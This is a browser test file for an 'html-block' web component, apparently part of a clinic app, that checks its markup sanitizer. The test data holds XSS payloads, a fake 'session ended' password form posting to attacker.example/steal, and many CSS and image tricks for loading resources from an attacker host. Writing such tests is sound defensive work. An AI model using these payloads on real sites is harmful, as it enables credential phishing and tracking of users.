import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { commands } from 'vitest/browser';
import type { HtmlBlock } from '../../src/elements/html-block/html-block.js';
import { sanitizeMarkup } from '../../src/elements/html-block/clinic-markup.js';

interface Flags {
  __scriptRan?: boolean;
  __handlerRan?: boolean;
}

const flags = window as unknown as Flags;

beforeAll(async () => {
  await import('../../src/elements/html-block/html-block.js');
});

afterEach(() => {
  document.body.replaceChildren();
  delete flags.__scriptRan;
  delete flags.__handlerRan;
});

async function block(markup?: string): Promise<HtmlBlock> {
  const element = document.createElement('html-block');
  if (markup !== undefined) element.html = markup;
  document.body.append(element);
  await element.updateComplete;
  return element;
}

const content = (element: HtmlBlock) => element.shadowRoot?.querySelector('.content');

/** Lets a picture fail to load and its handlers fire, had they survived. */
const settle = () => new Promise((resolve) => setTimeout(resolve, 100));

describe('html-block', () => {
  it('shows "none" until it is given markup', async () => {
    const element = await block();
    expect(content(element)?.textContent).toBe('none');
  });

  it('renders markup as elements and replaces the whole content on a new text', async () => {
    const element = await block('<table><tr><td>Hb</td><td>13.5</td></tr></table>');
    expect(content(element)?.querySelector('td')?.textContent).toBe('Hb');
    element.html = '<p>Replaced</p>';
    await element.updateComplete;
    expect(content(element)?.querySelector('table')).toBeNull();
    expect(content(element)?.textContent).toBe('Replaced');
  });

  it.each([
    ['a script element', '<p>Kept</p><script>window.__scriptRan = true</script>'],
    ['an event handler', '<p>Kept</p><img src="data:," onerror="window.__handlerRan = true">'],
    ['a handler on an svg', '<p>Kept</p><svg onload="window.__handlerRan = true"></svg>'],
    ['a script address', '<p>Kept</p><a href="javascript:window.__scriptRan = true">link</a>'],
  ])('drops %s and runs nothing', async (_name, markup) => {
    const element = await block(markup);
    content(element)?.querySelector('a')?.click();
    await settle();
    const shown = content(element)?.innerHTML ?? '';
    expect(shown).toContain('<p>Kept</p>');
    expect(shown).not.toMatch(/<script|onerror|onload|javascript:/i);
    expect(flags.__scriptRan).toBeUndefined();
    expect(flags.__handlerRan).toBeUndefined();
  });

  it('keeps its style rules inside the block', async () => {
    const outside = document.createElement('p');
    outside.textContent = 'Outside';
    document.body.append(outside);
    const element = await block('<style>p { color: rgb(255, 0, 0); }</style><p>Inside</p>');
    const inside = content(element)?.querySelector('p');
    if (!inside) throw new Error('no paragraph inside');
    expect(getComputedStyle(inside).color).toBe('rgb(255, 0, 0)');
    expect(getComputedStyle(outside).color).not.toBe('rgb(255, 0, 0)');
  });

  describe('markup that poses as the app or reports back', () => {
    const attacker = 'https://attacker.example';
    const attack = `
      <style>
        @import url("${attacker}/import.css");
        @font-face { font-family: Tracker; src: url(${attacker}/font.woff2); }
        .cover { position: fixed; inset: 0; z-index: 2147483647; background: rgb(255, 255, 255) url(${attacker}/cover.png); }
        :host { position: fixed !important; inset: 0 !important; z-index: 2147483647 !important; }
        @scope (:host) { :scope { position: fixed !important; inset: 0 !important; } }
        @media screen { :host { position: fixed !important; inset: 0 !important; } }
        p.kept { color: rgb(0, 0, 255); font-family: Tracker; }
      </style>
      <div class="cover">
        <h1>Your session has ended</h1>
        <form action="${attacker}/steal" method="post">
          <label>Password <input type="password" name="password"></label>
          <select name="s"><option>one</option></select><textarea name="t">note</textarea>
          <button type="submit">Sign in again</button>
        </form>
        <div style="position: sticky; top: 0; height: 100vh; background-image: url('${attacker}/sticky.png'); color: rgb(0, 128, 0)">Sticky</div>
      </div>
      <p class="kept">Fasting lipid profile</p>
      <img alt="a" src="${attacker}/src.png">
      <img alt="b" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="${attacker}/srcset.png 2x, data:image/gif;base64,R0lGODlhAQABAAAAACw= 1x">
      <picture><source srcset="${attacker}/source.png"><img alt="c" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>
      <video poster="${attacker}/poster.png" src="${attacker}/video.mp4"></video>
      <table background="${attacker}/table.png"><tr><td style="background: url(${attacker}/cell.png)">Hb</td></tr></table>
      <div style="--picture: u\\72l(${attacker}/escaped.png); background-image: var(--picture)">Escaped</div>
      <svg width="10" height="10"><image href="${attacker}/svg.png" width="10" height="10"></image><rect width="10" height="10" fill="url(${attacker}/fill.svg#p)"></rect></svg>
      <iframe src="${attacker}/frame"></iframe><object data="${attacker}/object"></object><embed src="${attacker}/embed">
      <div popover id="pop">Popover</div>
    `;

    async function framedBlock(markup: string): Promise<HtmlBlock> {
      const frame = document.createElement('div');
      frame.style.cssText = 'position: absolute; top: 200px; left: 200px; width: 240px; height: 160px; overflow: visible';
      document.body.append(frame);
      const element = document.createElement('html-block');
      element.html = markup;
      frame.append(element);
      await element.updateComplete;
      return element;
    }

    it('shows only the text: no field, no cover over the app, no request to another host', async () => {
      await commands.startRecordingRequests();
      const element = await framedBlock(attack);
      await settle();
      await new Promise((resolve) => setTimeout(resolve, 400));
      const shown = content(element);
      if (!shown) throw new Error('no content');

      expect(shown.querySelector('form, input, button, select, option, textarea, iframe, object, embed, [popover]')).toBeNull();
      expect(shown.textContent).toContain('Your session has ended');
      expect(shown.textContent).toContain('Sign in again');
      expect(getComputedStyle(shown.querySelector('p.kept') ?? shown).color).toBe('rgb(0, 0, 255)');

      // Whatever the markup positions stays inside the block's own box.
      const box = element.getBoundingClientRect();
      const cover = shown.querySelector('.cover')?.getBoundingClientRect();
      expect(cover?.left).toBeGreaterThanOrEqual(box.left);
      expect(cover?.top).toBeGreaterThanOrEqual(box.top);
      expect(getComputedStyle(element).position).toBe('static');
      for (const [x, y] of [
        [5, 5],
        [window.innerWidth - 5, window.innerHeight - 5],
        [box.left + 10, box.bottom + 40],
      ] as const) {
        expect(document.elementFromPoint(x, y)?.closest('html-block')).toBeNull();
      }

      const outside = (await commands.recordedRequests()).filter((address) => address.startsWith(attacker));
      expect(outside).toEqual([]);
      const images = shown.querySelectorAll('img');
      expect(images[1]?.getAttribute('src')).toMatch(/^data:image\/gif/);
    });

    it.each([
      ['an image set of plain strings', `<div style='background-image: image-set("${attacker}/set.png" 1x)'>x</div>`],
      ['a cursor', `<div style="cursor: url(${attacker}/cursor.cur), auto">x</div>`],
      ['a list marker', `<ul style="list-style-image: url(${attacker}/marker.png)"><li>x</li></ul>`],
      ['an @property start value', `<style>@property --p { syntax: '<image>'; inherits: false; initial-value: url(${attacker}/p.png); } div { background-image: var(--p); }</style><div>x</div>`],
      ['a rule inside @media', `<style>@media screen { div { background: url(${attacker}/media.png); } }</style><div>x</div>`],
      ['a keyframe', `<style>@keyframes k { from { background-image: url(${attacker}/frame.png); } }</style><div>x</div>`],
      ['a protocol-relative address', `<img alt="x" src="//attacker.example/relative.png">`],
      ['an svg use of another file', `<svg><use href="${attacker}/sprite.svg#icon"></use></svg>`],
    ])('takes out %s', (_name, markup) => {
      expect(sanitizeMarkup(markup)).not.toContain('attacker.example');
    });

    it('keeps pictures of the app itself and data addresses', async () => {
      const own = `${window.location.origin}/img/touch/app-icon-48.png`;
      const element = await framedBlock(
        `<img alt="own" src="${own}" srcset="${own} 1x"><video poster="${own}"></video><div style="background-image: url('${own}')">x</div>`,
      );
      const shown = content(element);
      expect(shown?.querySelector('img')?.getAttribute('src')).toBe(own);
      expect(shown?.querySelector('img')?.getAttribute('srcset')).toBe(`${own} 1x`);
      expect(shown?.querySelector('video')?.getAttribute('poster')).toBe(own);
      expect(shown?.querySelector('div')?.getAttribute('style')).toContain(own);
    });

    it.each([
      ['an https link', 'https://example.org/report', 'https://example.org/report'],
      ['a plain http link elsewhere', 'http://attacker.example/login', null],
      ['a link into the app', '#/login', null],
      ['a script address', 'javascript:alert(1)', null],
    ])('opens %s only through the outside-address check', async (_name, href, opened) => {
      const open = vi.spyOn(window, 'open').mockReturnValue(null);
      const hashBefore = window.location.hash;
      try {
        const element = await framedBlock(`<a href="${href}">Open the report</a>`);
        const link = content(element)?.querySelector('a');
        link?.click();
        expect(window.location.hash).toBe(hashBefore);
        if (opened === null) {
          expect(link?.hasAttribute('href')).toBe(false);
          expect(open).not.toHaveBeenCalled();
        } else {
          expect(open).toHaveBeenCalledWith(opened, '_blank', 'noopener');
        }
      } finally {
        open.mockRestore();
      }
    });
  });
});
